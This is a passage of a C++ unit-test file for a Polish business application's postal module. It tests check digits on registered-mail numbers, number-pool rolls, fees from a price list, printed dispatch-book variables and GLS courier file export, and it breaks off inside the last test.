// The paper post and the correspondence log on the documents' fixture (15 June 2026): R numbers
// against python-stdnum's GS1 check digit, rolls of the number pool, fees from a price list
// written by the case, the book's print variables, items from an invoice and from an entry, the
// GLS and UPS lines read back from their day files, tracking through a stub, the entry's cover
// sheet, yearly files and putting an entry on a book.
#include "DokumentyFixture.h"
#include "AwariePlikow.h"
#include "ScriptedMessages.h"

#include "core/WoxFiles.h"
#include "core/woxClasses.h"
#include "core/woxDane.h"
#include "core/woxDaty.h"
#include "core/woxStream.h"
#include "core/woxStringList.h"
#include "core/woxTypes.h"
#include "core/woxStrings.h"
#include "documents/woxDef_Towary.h"
#include "modules/office/Wox_dm_Korespondencja.h"
#include "modules/office/wox_dm_Poczta.h"
#include "modules/office/woxPocztaNumery.h"
#include "platform/CodePages.h"
#include "registers/algoKody.h"
#include "registers/woxKontrahent.h"
#include "registers/woxUzytkownik.h"
#include "shell/woxAplikacja.h"
#include "shell/woxNumerowania.h"
#include "shell/woxSlowniki.h"
#include "store/WoxList.h"
#include "store/woxBazaX1.h"
#include "store/woxBazy.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <vector>

namespace {

// Each section is one tariff. Letters have a row per size, and parcels have a row per upper weight
// limit in grams. The spelling varies on purpose: PRODUKT and produkt, a price with or without
// "zł", and 1kg or 2KG for what another section writes as 1000 or 2000. POCZTA-ZWYKLY leaves its
// product empty, and OplatyZCennika expects that section to give no fee. The surcharge stands
// apart, in [dopłaty].
const char* const kPocztaCennikTestowy =
    "[POCZTA-POLECONY]\r\nPRODUKT=List polecony\r\nS=8,70 zł\r\nM=9,90 zł\r\nL=12,40\r\n"
    "[POCZTA-PACZKA]\r\nprodukt=Paczka\r\n1000=15,50\r\n2000=17,50 zł\r\n"
    "[POCZTA-PACZKA-PRIORYTET]\r\nPRODUKT=Paczka priorytetowa\r\n1kg=19,50\r\n2KG=21,50\r\n"
    "[POCZTA-ZWYKLY]\r\nPRODUKT=\r\n500=4,60\r\n"
    "[dopłaty]\r\nZPO=4,40\r\n";

// A number of the pool's form: series, type digit, serial, with its check digit.
QString pocztaNumer(char seria, char typ, int serial)
{
    // The body has 19 digits: 2 for "00", 1 series, 7 for the operator, 1 type and 8 serial,
    // zero-padded. UzupelnijNumerNadania then appends the twentieth. Series 1, type 1, serial 7
    // gives 0015900773100000007 and, with its check digit 0, 00159007731000000070. A serial of
    // more than 8 digits would widen the number, since the padding doesn't cut.
    return UzupelnijNumerNadania(QStringLiteral("00") + QLatin1Char(seria) + QStringLiteral("5900773") + QLatin1Char(typ)
                                 + QStringLiteral("%1").arg(serial, 8, 10, QLatin1Char('0')));
}

// Reads the text of the newest message in the shared log. An empty log gives an empty string,
// because last() must not be called on an empty list. The log keeps growing during a test, so a
// test that could match an older message clears it first or notes its size.
QString pocztaOstatni() { return ScriptedMessages::instance().shown.isEmpty() ? QString() : ScriptedMessages::instance().shown.last().text; }

// Quoted comma-separated fields as RFC 4180 reads them.
QStringList pocztaPolaCSV(const QString& linia)
{
    // One pass over the line with one piece of state, whether the position is inside quotes.
    // Commas split fields only outside them.
    QStringList pola;
    QString pole;
    bool wCudzyslowie = false;
    for (int i = 0; i < linia.size(); ++i) {
        const QChar c = linia.at(i);
        if (wCudzyslowie) {
            // A doubled quote inside a quoted field stands for one quote, so the second is
            // skipped. "FV ""7""" in the file reads as FV "7". This test has to come before the
            // closing-quote branch, which would otherwise end the field at the first of the pair.
            if (c == QLatin1Char('"') && i + 1 < linia.size() && linia.at(i + 1) == QLatin1Char('"')) {
                pole += c;
                ++i;
            } else if (c == QLatin1Char('"')) {
                wCudzyslowie = false;
            } else {
                pole += c;
            }
        } else if (c == QLatin1Char('"')) {
            wCudzyslowie = true;
        } else if (c == QLatin1Char(',')) {
            pola << pole;
            pole.clear();
        } else {
            pole += c;
        }
    }
    // No comma follows the last field, so it is added after the loop. A line with 57 separating
    // commas gives 58 fields, and a line ending in a comma gives an empty last one.
    pola << pole;
    return pola;
}

// Returns the lines of a courier's day file, decoded from Windows-1250 before splitting so that
// Polish letters can be compared as text. A file that can't be opened gives an empty list, which
// then fails the caller's check on the number of lines.
QStringList pocztaLinieCP1250(const QString& plik)
{
    QFile f(plik);
    if (!f.open(QIODevice::ReadOnly))
        return {};
    QStringList linie = platform::decode(f.readAll(), platform::CodePage::Windows1250).split(QStringLiteral("\r\n"));
    // A file whose last line ends in CRLF splits into one empty string too many. Dropping it makes
    // the list's size equal the number of lines written.
    if (!linie.isEmpty() && linie.last().isEmpty())
        linie.removeLast();
    return linie;
}

// Runs each case with its own program folder, freshly registered classes and the process-wide
// hooks put back afterwards. The cases replace those hooks with lambdas that stand in for windows
// and for the tracking service, so no case needs a user or a network.
class PocztaTest : public DokumentyTest {
protected:
    void SetUp() override
    {
        // The base fixture goes first, and its TearDown goes last in this class's TearDown, so
        // what is set up here lives entirely inside the base's set-up.
        DokumentyTest::SetUp();
        ZarejestrujKlaseKontrahenta();
        ZarejestrujKlaseUzytkownika();
        ZarejestrujPoczte();
        ZarejestrujKorespondencje();
        // the numbering series over this case's stores
        ZapomnijNumerowania();
        // The hooks are globals, so their values are copied before the case can overwrite them. A
        // new hook structure used by these tests needs the same save here and restore in TearDown.
        dawnaPoczta_ = PocztaHooks;
        dawneSledzenie_ = SledzenieHooks;
        dawnaKorespondencja_ = KorespondencjaHooks;
        // The folder starts without a price list. A case that wants fees has to put one there,
        // through cennik() or by copying, and BrakCennikaInformujeIOplataZero relies on its
        // absence.
        program_ = testenv::makeDir(QStringLiteral("program")) + QLatin1Char('/');
        qputenv("WOX_PROGRAM_DIR", program_.toUtf8());
        WoxFilesEnd();
    }
    void TearDown() override
    {
        // Restoring matters beyond tidiness: the tracking case installs a lambda that holds a
        // reference to its own local counter, which is gone once the test body returns. Calling it
        // from a later test would touch dead memory.
        PocztaHooks = dawnaPoczta_;
        SledzenieHooks = dawneSledzenie_;
        KorespondencjaHooks = dawnaKorespondencja_;
        // Deletes the books' and the correspondence's stores, so that the next case doesn't get
        // items held in memory by this one. The restart lambda in the immutable-file case does the
        // same to force a reload from disk.
        for (int numer : {BazaZbiorowekNumer, BazaKorespondencjiNumer})
            delete BazaX1WgNumeru(numer);
        ZwolnijSlowniki();
        ZapomnijNumerowania();
        ZapomnijDomyslnegoUzytkownika();
        qunsetenv("WOX_PROGRAM_DIR");
        WoxFilesEnd();
        DokumentyTest::TearDown();
    }
    // Writes a price list under the file name the program looks for. The QFile is closed when it
    // goes out of scope, so the text is on disk when the helper returns. A failed ASSERT here
    // leaves only this helper, and the calling test goes on without the list.
    void cennik(const char* tresc = kPocztaCennikTestowy)
    {
        QFile f(program_ + QStringLiteral("standardowy_cennik_pocztowy.wox"));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(tresc);
    }
    // Builds an invoice with a buyer and one line and puts it in the invoice store. The caller
    // gets a plain pointer for further changes and must not delete it. The payment is "przelew",
    // so PozycjaZFaktury gets the cash-on-delivery warning only after it changes that form itself.
    TFaktura* faktura(const QString& numer)
    {
        auto* f = new TFaktura();
        f->SetNumer(numer);
        f->SetDataWystawienia(EncodeDateTime(2026, 6, 1));
        f->SetFormaPlatnosci(QStringLiteral("przelew"));
        f->Nabywca()->SetFirma(QStringLiteral("Kupiec Żółkiewski"));
        f->Nabywca()->SetAdres(QStringLiteral("Długa 5"));
        f->Nabywca()->SetKod(QStringLiteral("00-950"));
        f->Nabywca()->SetMiasto(QStringLiteral("Warszawa"));
        linia(*f, "2", "100");
        BazaFaktur()->AddItem(f);
        return f;
    }

    // Ends with a slash, so file names are appended to it directly.
    QString program_;
    TPocztaHooks dawnaPoczta_;
    TSledzenieHooks dawneSledzenie_;
    TKorespondencjaHooks dawnaKorespondencja_;
};

} // namespace

// ---- R numbers ----

TEST_F(PocztaTest, CyfraKontrolnaJakGS1ZPythonStdnum)
{
    // The bodies are 19 digits without a check digit and vary the series, the type and the serial,
    // with runs of zeros and nines. For the first one, weights 3 and 1 alternating from the right
    // give the sum 72, so the check digit is 8, which brings it to 80.
    const QStringList ciala{QStringLiteral("0015900773100000001"), QStringLiteral("0025900773312345678"),
                            QStringLiteral("0095900773499999999"), QStringLiteral("0005900773100000000"),
                            QStringLiteral("0015900773187654321"), QStringLiteral("0035900773300000010")};
    // All bodies go into one Python list, so the interpreter starts once. The comma left after the
    // last element is legal there, and the values are digits only, so plain quotes are enough.
    QString skrypt = QStringLiteral("from stdnum import ean\nfor c in [");
    for (const QString& c : ciala)
        skrypt += QLatin1Char('\'') + c + QStringLiteral("',");
    skrypt += QStringLiteral("]: print(ean.calc_check_digit(c))\n");
    QProcess py;
    py.start(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), skrypt});
    // False both when the interpreter can't start and when it takes over 30 seconds. The exit code
    // read next means something only after the process has finished.
    ASSERT_TRUE(py.waitForFinished(30000));
    ASSERT_EQ(py.exitCode(), 0) << py.readAllStandardError().toStdString() << " (python3-stdnum is in tools/install-deps.sh)";
    const QStringList cyfry = QString::fromLatin1(py.readAllStandardOutput()).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    // Guards the index in the loop below: a missing line of output would otherwise pair a body
    // with another one's digit or read past the list.
    ASSERT_EQ(cyfry.size(), ciala.size());
    for (int i = 0; i < ciala.size(); ++i) {
        SCOPED_TRACE(ciala[i].toStdString());
        EXPECT_EQ(CyfraKontrolnaNadania(ciala[i]), cyfry[i]);
        const QString pelny = ciala[i] + cyfry[i];
        EXPECT_TRUE(JestNumeremPP(pelny));
        // The modulo keeps the wrong digit a single digit, so 9 becomes 0 and not 10. The number
        // stays 20 digits long and can be refused only for its check digit, not for its length.
        EXPECT_FALSE(JestNumeremPP(ciala[i] + QString::number((cyfry[i].toInt() + 1) % 10)));
    }
}

TEST_F(PocztaTest, NumerRTypuICzytelny)
{
    // The eleventh digit decides the kind: 1 and 4 are letters, 3 is a parcel. Each number is
    // therefore tried against the other kind too, and "123" shows that a number too short to have
    // a type matches none.
    const QString list = pocztaNumer('1', '1', 12345678);
    const QString list4 = pocztaNumer('1', '4', 1);
    const QString paczka = pocztaNumer('1', '3', 1);
    EXPECT_TRUE(NumerRTypu(list, kPrzesylkaList));
    EXPECT_TRUE(NumerRTypu(list4, kPrzesylkaList));
    EXPECT_FALSE(NumerRTypu(list, kPrzesylkaPaczka));
    EXPECT_TRUE(NumerRTypu(paczka, kPrzesylkaPaczka));
    EXPECT_FALSE(NumerRTypu(paczka, kPrzesylkaList));
    EXPECT_FALSE(NumerRTypu(QStringLiteral("123"), kPrzesylkaList));
    // The readable form splits the 20 digits into prefix, series, operator, type, serial and check
    // digit. The check digit is taken from the number itself, so this line doesn't depend on the
    // calculation.
    EXPECT_EQ(NumerRCzytelny(list), QStringLiteral("(00) 1 5900773 1 12345678 ") + list.right(1));
    // A text that isn't such a number isn't grouped: only its digits stay, so letters, the blank
    // and the hyphen go.
    EXPECT_EQ(NumerRCzytelny(QStringLiteral("RR 12-34")), QStringLiteral("1234"));
    // another operator's number of the right length is no PP number
    EXPECT_FALSE(JestNumeremPP(UzupelnijNumerNadania(QStringLiteral("0015900000100000001"))));
}

TEST_F(PocztaTest, RolkaSprawdzaDlugoscSerieTypIZakres)
{
    // Each row breaks one rule and leaves the others intact, so the expected text shows which
    // check refused it. The first number has 18 digits, one short of the minimum, and the second
    // row's last number has 13.
    struct {
        QString od, do_;
        const char* blad;
    } przypadki[] = {
        {QStringLiteral("001590077310000001"), pocztaNumer('1', '1', 5), "Długość numeru R musi wynosić 19 lub 20 cyfr!"},
        // the last number is checked as the first one is
        {pocztaNumer('1', '1', 1), QStringLiteral("0015900773100"), "Długość numeru R musi wynosić 19 lub 20 cyfr!"},
        {UzupelnijNumerNadania(QStringLiteral("0015900000100000001")), pocztaNumer('1', '1', 5),
         "obsługiwane są tylko numery Poczty Polskiej"},
        {pocztaNumer('1', '1', 1), pocztaNumer('2', '1', 5), "Numery R muszą być z jednej serii!"},
        // letters and parcels never share a roll
        {pocztaNumer('1', '1', 1), pocztaNumer('1', '3', 5), "Numery R muszą być z jednego typu!"},
        // the dialog's preset "0015900773" with the serial typed right after it: type 0, which
        // no consignment could ever take
        {QStringLiteral("0015900773000000001"), QStringLiteral("0015900773000000003"),
         "Jedenasta cyfra numeru R to typ przesyłki: 1 lub 4 dla listów poleconych, 3 dla paczek. Ten numer ma typ 0."},
        {pocztaNumer('1', '7', 1), pocztaNumer('1', '7', 5), "Ten numer ma typ 7."},
        {pocztaNumer('1', '1', 9), pocztaNumer('1', '1', 5), "Można wprowadzić maksymalnie 100.000 numerów."},
        {pocztaNumer('1', '1', 1), pocztaNumer('1', '1', 100001), "Można wprowadzić maksymalnie 100.000 numerów."},
    };
    for (const auto& p : przypadki) {
        SCOPED_TRACE(p.blad);
        // the check says why in its error and shows nothing: the window asking shows it and keeps
        // the numbers typed
        ScriptedMessages::instance().clear();
        // A try block is used instead of EXPECT_THROW because the text of the error matters. If
        // the call returns, ADD_FAILURE records it and the loop goes on to the next row.
        try {
            SprawdzRolkeNumerow(p.od, p.do_);
            ADD_FAILURE() << "the roll was accepted";
        } catch (const Exception& e) {
            EXPECT_TRUE(e.Message().contains(QString::fromUtf8(p.blad))) << e.Message().toStdString();
        }
        EXPECT_TRUE(ScriptedMessages::instance().shown.isEmpty());
    }
    // The range counts both ends: 1 to 100000 is 100000 numbers and still fits, while 1 to 100001
    // in the table is one too many. A range running backwards, 9 to 5, is refused with the same
    // text.
    const TRolkaNumerowR pelna = SprawdzRolkeNumerow(pocztaNumer('1', '1', 1), pocztaNumer('1', '1', 100000));
    EXPECT_EQ(pelna.Ilosc(), 100000);
}

TEST_F(PocztaTest, RolkaZ19CyfrDajeNumeryZCyfraKontrolnaIDuplikatyOdpadaja)
{
    // Both ends come without a check digit, and the second one has blanks, which don't count
    // towards its length. Serials 7, 8 and 9 make three numbers.
    const TRolkaNumerowR r = SprawdzRolkeNumerow(QStringLiteral("0015900773100000007"), QStringLiteral("00 15900773 1 00000009"));
    ASSERT_EQ(r.Ilosc(), 3);
    // The two results start at -1, a value no count can have, so a call that left them untouched
    // would show.
    int przed = -1, po = -1;
    DodajRolkeNumerow(r, przed, po);
    EXPECT_EQ(przed, 0);
    EXPECT_EQ(po, 3);
    QStringList wolne;
    ASSERT_EQ(IleNumerowWPuli(kPrzesylkaList, &wolne), 3);
    EXPECT_EQ(IleNumerowWPuli(kPrzesylkaPaczka), 0);
    for (const QString& n : wolne) {
        EXPECT_EQ(n.size(), 20);
        EXPECT_FALSE(n.contains(QLatin1Char('X')));
        EXPECT_TRUE(JestNumeremPP(n)) << n.toStdString();
    }
    // The numbers come back in serial order, from the first of the roll, and each has received the
    // check digit missing from the input.
    EXPECT_EQ(wolne.first(), pocztaNumer('1', '1', 7));
    // the same roll again leaves the pool as it was
    DodajRolkeNumerow(r, przed, po);
    EXPECT_EQ(przed, 3);
    EXPECT_EQ(po, 3);
    // a given number moves to the used ones, once
    EXPECT_TRUE(WykorzystajNumerZPuli(wolne[1]));
    EXPECT_FALSE(WykorzystajNumerZPuli(wolne[1]));
    EXPECT_EQ(IleNumerowWPuli(kPrzesylkaList), 2);
    EXPECT_EQ(IleNumerowWykorzystanych(), 1);
    EXPECT_TRUE(SlownikPuliNumerow(true)->ListaSlownika()->Contains(wolne[1]));
    EXPECT_EQ(OpisPuliNumerow(), QStringLiteral("Listy R 2 · Paczki zwykłe 0 · Numery wykorzystane 1"));
}

// ---- Fees ----

TEST_F(PocztaTest, OplatyZCennika)
{
    cennik();
    // Letters are priced by size and parcels by weight. Size M costs 9.90 at 10 g and at 5000 g
    // alike. A parcel takes the first limit it fits: exactly 1000 g still costs 15.50, and 1500 g
    // goes to the 2000 row at 17.50. ZPO adds 4.40, so 8.70 becomes 13.10 and 15.50 becomes 19.90,
    // but only when a price was found.
    struct {
        bool paczka, priorytet, zpo;
        const char* sml;
        int waga;
        bool polecony;
        const char* taryfa;
        bool znaleziono;
        const char* cena;
    } przypadki[] = {
        {false, false, false, "M", 10, true, "POCZTA-POLECONY", true, "9.90"},
        {false, false, false, "M", 5000, true, "POCZTA-POLECONY", true, "9.90"},
        {false, false, true, "S", 10, true, "POCZTA-POLECONY", true, "13.10"},
        // no row matches an empty size
        {false, false, true, "", 10, true, "POCZTA-POLECONY", false, "0"},
        {true, false, false, "", 1500, false, "POCZTA-PACZKA", true, "17.50"},
        {true, false, true, "", 1000, false, "POCZTA-PACZKA", true, "19.90"},
        {true, true, false, "", 1500, false, "POCZTA-PACZKA-PRIORYTET", true, "21.50"},
        // heavier than every row: no fee, and so no surcharge
        {true, false, true, "", 2500, false, "POCZTA-PACZKA", false, "0"},
        // a section without its product offers nothing
        {false, false, false, "", 100, false, "POCZTA-ZWYKLY", false, "0"},
        {true, false, false, "", 0, false, "", false, "0"},
    };
    for (const auto& p : przypadki) {
        SCOPED_TRACE(std::string(p.taryfa) + " " + std::to_string(p.waga));
        TPocztaZnajdzCene c;
        ZnajdzCenePocztowa(p.paczka, p.priorytet, p.zpo, QString::fromLatin1(p.sml), p.waga, false, p.polecony, c);
        // The tariff's name is filled in even where no price was found, so a caller has to look at
        // Znaleziono and not at Taryfa. Only the row with zero weight leaves the name empty.
        EXPECT_EQ(c.Taryfa, QString::fromLatin1(p.taryfa));
        EXPECT_EQ(c.Znaleziono, p.znaleziono);
        EXPECT_EQ(c.Cena, Kw(p.cena));
        // The zero-weight row names no tariff, so the operator isn't checked for it.
        if (p.waga > 0)
            EXPECT_EQ(c.Operator, QStringLiteral("Poczta Polska"));
    }
}

TEST_F(PocztaTest, BrakCennikaInformujeIOplataZero)
{
    // No price list is written here. The fee starts at 3 so that the reset to zero can be seen: a
    // WyliczOplate that merely gave up would leave the 3 in place.
    TPozycjaZbiorowki p;
    p.SetPaczka(true);
    p.SetWaga(500);
    p.SetOplata(Kw("3"));
    p.WyliczOplate();
    EXPECT_EQ(p.Oplata(), Currency());
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Nie znalazłem pliku cennika."))) << pocztaOstatni().toStdString();
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Pobierz koniecznie aktualizację aplikacji.")));
}

TEST_F(PocztaTest, CennikProgramuDajeOplaty)
{
    // Uses the price list delivered with the program instead of the test's own, from a folder
    // fixed at compile time. The result of the copy isn't checked, so a failed copy shows up below
    // as fees not found.
    QFile::copy(QStringLiteral(WOX_DANE_POCZTY "/standardowy_cennik_pocztowy.wox"), program_ + QStringLiteral("standardowy_cennik_pocztowy.wox"));
    for (bool paczka : {false, true})
        for (bool priorytet : {false, true}) {
            TPocztaZnajdzCene c;
            // One set of arguments serves all four combinations, since letters read the size L and
            // parcels the 1500 g. Registered is set for letters only. Amounts aren't compared, so
            // new prices in the list don't break the test, but a missing row does.
            ZnajdzCenePocztowa(paczka, priorytet, true, QStringLiteral("L"), 1500, false, !paczka, c);
            EXPECT_TRUE(c.Znaleziono) << c.Taryfa.toStdString();
            EXPECT_GT(c.Cena, Currency());
        }
}

// ---- Book ----

TEST_F(PocztaTest, ZmienneZbiorowkiPustej)
{
    TZbiorowka z;
    z.SetNumer(QStringLiteral("12"));
    z.SetDopisek(QStringLiteral("pilne"));
    TWoxStrings pola;
    z.FillPlaceholders(pola);
    const QStringList linie = pola.Lines();
    // The comparison starts at NUMER and runs to the end of the list. What stands before it is
    // left open, while the order of the book's own variables, and that nothing follows RAZEM, is
    // fixed. An empty book gives empty sums and an empty RAZEM, not zeros.
    const int od = linie.indexOf(QStringLiteral("NUMER=12"));
    ASSERT_GE(od, 0);
    EXPECT_EQ(linie.mid(od), (QStringList{QStringLiteral("NUMER=12"), QStringLiteral("DOPISEK=pilne"), QStringLiteral("UWAGI="),
                                          QStringLiteral("DATA=15 czerwca 2026"), QStringLiteral("SUMA="),
                                          QStringLiteral("SUMA-OPŁAT="), QStringLiteral("SUMA-WAGI="),
                                          QStringLiteral("NUMERY-R="), QStringLiteral("NADAWCA-UMOWA="), QStringLiteral("RAZEM=")}));
}

TEST_F(PocztaTest, ZmiennePozycjiINumeryR)
{
    const QString numer = pocztaNumer('1', '1', 12345678);
    TZbiorowka z;
    // The item is given its book in the constructor and is added to it separately, and both are
    // needed: the first sets the link back, the second puts it among the items counted and
    // printed. The test doesn't delete it after Add.
    auto* list = new TPozycjaZbiorowki(0, &z);
    list->SetNumerR(numer);
    list->SetSML(QStringLiteral("M"));
    list->SetWaga(350);
    list->SetOplata(Kw("9.90"));
    list->SetZPO(true);
    list->Adresat()->SetFirma(QStringLiteral("Zakład Łąka"));
    list->Adresat()->SetAdres(QStringLiteral("Polna 1"));
    z.Pozycje()->Add(list);
    EXPECT_EQ(list->GetZbiorowka(), &z);
    // With a single item the range still names both ends, so the same number appears twice.
    EXPECT_EQ(z.ListaNumerowR(), QStringLiteral("1 numer R od ") + NumerRCzytelny(numer) + QStringLiteral(" do ") + NumerRCzytelny(numer));

    opcja(234, true);
    opcja(233, false);
    TWoxStrings pola;
    z.FillPlaceholders(pola);
    // The printed short form is the type digit and the serial, 1 and 12345678. The prefix, series,
    // operator and check digit are left out.
    EXPECT_EQ(pola.Value(QStringLiteral("POZ-1-NUMER-R")), QStringLiteral("112345678"));
    // For this letter the weight variable shows the size M, although a weight of 350 is set as
    // well.
    EXPECT_EQ(pola.Value(QStringLiteral("POZ-1-WAGA")), QStringLiteral("M"));
    EXPECT_EQ(pola.Value(QStringLiteral("POZ-1-POLECONY")), QStringLiteral("TAK"));
    EXPECT_EQ(pola.Value(QStringLiteral("POZ-1-ZPO")), QStringLiteral("TAK"));
    EXPECT_EQ(pola.Value(QStringLiteral("POZ-1-UWAGI")), QStringLiteral("list R ZPO"));
    EXPECT_EQ(pola.Value(QStringLiteral("RAZEM")), QStringLiteral("1"));
    EXPECT_FALSE(pola.Value(QStringLiteral("POZ-1-ADRESAT")).contains(QStringLiteral("<ean256=")));
    EXPECT_FALSE(pola.Value(QStringLiteral("SUMA-OPŁAT")).isEmpty());

    // a number of another length is printed whole; the barcode follows the setting
    list->SetNumerR(QStringLiteral("RR123"));
    opcja(233, true);
    TWoxStrings pola2;
    z.FillPlaceholders(pola2);
    EXPECT_EQ(pola2.Value(QStringLiteral("POZ-1-NUMER-R")), QStringLiteral("RR123"));
    EXPECT_TRUE(pola2.Value(QStringLiteral("POZ-1-ADRESAT")).endsWith(QStringLiteral("<br><ean256=RR123>")));

    for (int i : {2, 3}) {
        auto* p = new TPozycjaZbiorowki(0, &z);
        p->SetPaczka(true);
        p->SetNumerR(pocztaNumer('1', '3', i));
        z.Pozycje()->Add(p);
    }
    EXPECT_TRUE(z.ListaNumerowR().startsWith(QStringLiteral("3 mumery R od "))) << z.ListaNumerowR().toStdString();
    // The letter weighs 350 and the two parcels never had a weight set. The total of 370 therefore
    // holds them to a starting weight of 10 each.
    EXPECT_EQ(z.SumaWagi(), Kw("370"));
    // the row block repeats per item with its running number
    const QString tekst = z.PrzetworzTekst(QStringLiteral("a\r\n[POZ-LP]. [!POZ-NUMER-R]\r\nb"));
    // The line with the POZ fields is repeated for the three items, and the lines around it stay
    // single: a, three rows, b.
    EXPECT_EQ(tekst.split(QStringLiteral("\r\n")).size(), 5);
    EXPECT_TRUE(tekst.contains(QStringLiteral("<B>3</B>. "))) << tekst.toStdString();
}

TEST_F(PocztaTest, ZapisIOdczytZbiorowkiZPozycjami)
{
    TZbiorowka z;
    z.SetNumer(QStringLiteral("7"));
    z.SetWyslana(true);
    auto* p = new TPozycjaZbiorowki(0, &z);
    p->SetNumerR(QStringLiteral("00159007731000000070"));
    p->SetWaga(1250);
    p->Adresat()->SetFirma(QStringLiteral("Gęś i Syn"));
    z.Pozycje()->Add(p);
    TwoxStream s;
    z.SaveToStream(s);
    // A second stream over the saved bytes does the reading, so nothing depends on where the
    // writing left the first one.
    TwoxStream r(s.Data());
    TZbiorowka w;
    w.LoadFromStream(r);
    EXPECT_EQ(w.Numer(), QStringLiteral("7"));
    EXPECT_TRUE(w.Wyslana());
    ASSERT_EQ(w.IlePozycji(), 1);
    EXPECT_EQ(w.Pozycja(0)->Waga(), 1250);
    EXPECT_EQ(w.Pozycja(0)->NumerR(), p->NumerR());
    EXPECT_EQ(w.Pozycja(0)->Adresat()->Firma(), QStringLiteral("Gęś i Syn"));
    // The link back isn't data that can be copied: the loaded item has to point at the book that
    // loaded it, not at the one it was saved from.
    EXPECT_EQ(w.Pozycja(0)->GetZbiorowka(), &w);
}

TEST_F(PocztaTest, PozycjaZFaktury)
{
    TZbiorowka z;
    TFaktura* f = faktura(QStringLiteral("FV/1/2026"));
    // Creating an item only links it to the book and doesn't add it, as the final count of 0
    // shows, so the caller owns it. The pointers are declared after the book and so are destroyed
    // before it.
    std::unique_ptr<TPozycjaZbiorowki> p(TPozycjaZbiorowki::CreateZFaktury(f, &z));
    EXPECT_TRUE(p->Paczka());
    EXPECT_TRUE(p->ZDokumentu());
    EXPECT_EQ(p->NrTransakcji(), QStringLiteral("FV/1/2026"));
    EXPECT_EQ(p->Wartosc(), f->Brutto());
    EXPECT_EQ(p->Adresat()->Firma(), QStringLiteral("Kupiec Żółkiewski"));
    EXPECT_EQ(p->GetFaktura(), f);
    EXPECT_EQ(p->NumerFaktury(), QStringLiteral("FV/1/2026"));

    ScriptedMessages::instance().clear();
    // The mixed case shows that the payment form is matched regardless of capitals. The warning
    // doesn't stop the work: an item is still made.
    f->SetFormaPlatnosci(QStringLiteral("Za POBRANIEM"));
    std::unique_ptr<TPozycjaZbiorowki> p2(TPozycjaZbiorowki::CreateZFaktury(f, &z));
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Uwaga, pobranie nie jest już obsługiwane!")));
    EXPECT_TRUE(p2->Paczka());

    f->SetNrListuPrzewozowego(QStringLiteral("LP-99"));
    // An invoice that already has a waybill number is refused, unlike the payment form above: the
    // message is shown, then an exception leaves the function and no item is returned.
    EXPECT_THROW(TPozycjaZbiorowki::CreateZFaktury(f, &z), std::exception);
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("już ma numer listu przewozowego.")));
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("LP-99")));
    EXPECT_EQ(z.IlePozycji(), 0);
}

// ---- Couriers ----

TEST_F(PocztaTest, LiniaGLSW1250ZPolamiNaMiejscu)
{
    TPozycjaZbiorowki p;
    p.SetNrTransakcji(QStringLiteral("FV/5"));
    TDane* d = p.Adresat();
    // The caret separates fields in the GLS line, so one inside a name would shift every field
    // after it. It is dropped, and the line break becomes a blank, which keeps the record on one
    // line.
    d->SetFirma(QStringLiteral("Firma ^\"Żuraw\"\r\nDruga"));
    d->SetAdres(QStringLiteral("Długa 5"));
    d->SetKod(QStringLiteral("00-950"));
    d->SetMiasto(QStringLiteral("Łódź"));
    d->Setemail(QStringLiteral("a@b.pl"));
    d->Settelefon(QStringLiteral("601 000 000, 22 111 11 11"));
    // Stands in for the window. The reference is already filled from the transaction number when
    // it opens, and returning true means the user accepted.
    PocztaHooks.DialogGLS = [](TPozycjaZbiorowki&, TDaneGLS& g) {
        EXPECT_EQ(g.Referencja, QStringLiteral("FV/5"));
        g.WagaKg = Kw("0.75");
        g.DataNadania = EncodeDateTime(2026, 6, 16);
        return true;
    };
    ASSERT_TRUE(p.ZapiszDoPlikuGLS());
    EXPECT_TRUE(pocztaOstatni().startsWith(QStringLiteral("Dopisałem linię w pliku GLS.")));
    // The file is named after today, the 15th, even though the shipping date entered in the window
    // is the 16th. That date goes into the line only.
    const QString plik = TPozycjaZbiorowki::PlikGLS(Date());
    EXPECT_TRUE(plik.endsWith(QStringLiteral("GLS_15-06-2026.txt"))) << plik.toStdString();
    // A second export on the same day appends to the file and doesn't replace it, hence two lines
    // below.
    ASSERT_TRUE(p.ZapiszDoPlikuGLS());
    const QStringList linie = pocztaLinieCP1250(plik);
    ASSERT_EQ(linie.size(), 2);
    const QStringList pola = linie[0].split(QLatin1Char('^'));
    ASSERT_EQ(pola.size(), 22) << linie[0].toStdString();
    EXPECT_EQ(pola[0], QStringLiteral("ADE_ASCII"));
    EXPECT_EQ(pola[2], QStringLiteral("Firma \"Żuraw\" Druga"));
    EXPECT_EQ(pola[3], QStringLiteral("Długa 5"));
    EXPECT_EQ(pola[4], QStringLiteral("PL"));
    // The hyphen is taken out of the postcode for GLS. The UPS line keeps it.
    EXPECT_EQ(pola[5], QStringLiteral("00950"));
    EXPECT_EQ(pola[6], QStringLiteral("Łódź"));
    EXPECT_EQ(pola[7], QStringLiteral("a@b.pl"));
    // Only the first of the phone numbers separated by a comma is sent.
    EXPECT_EQ(pola[8], QStringLiteral("601 000 000"));
    EXPECT_EQ(pola[9], QStringLiteral("FV/5"));
    EXPECT_EQ(pola[10], QStringLiteral("16062026"));
    // Kilograms become whole grams: 0.75 kg is written as 750.
    EXPECT_EQ(pola[11], QStringLiteral("750"));
    EXPECT_EQ(pola[12], QString());
    for (int i = 13; i < 22; ++i)
        EXPECT_EQ(pola[i], QStringLiteral("N"));

    PocztaHooks.DialogGLS = [](TPozycjaZbiorowki&, TDaneGLS&) { return false; };
    EXPECT_FALSE(p.ZapiszDoPlikuGLS());
    EXPECT_EQ(pocztaLinieCP1250(plik).size(), 2);
}

// A courier file that cannot take the line (a folder stands in its place): the export says so
// and answers false, never "Dopisałem linię".
TEST_F(PocztaTest, NiezapisanaLiniaKurieraToBladNieSukces)
{
    PocztaHooks.DialogGLS = [](TPozycjaZbiorowki&, TDaneGLS&) { return true; };
    PocztaHooks.DialogUPS = [](TPozycjaZbiorowki&, TDaneUPS&) { return true; };
    // Pairs each courier's file with its export method through a member pointer, so both exports
    // go through the same checks.
    struct Przypadek {
        const char* kurier;
        QString plik;
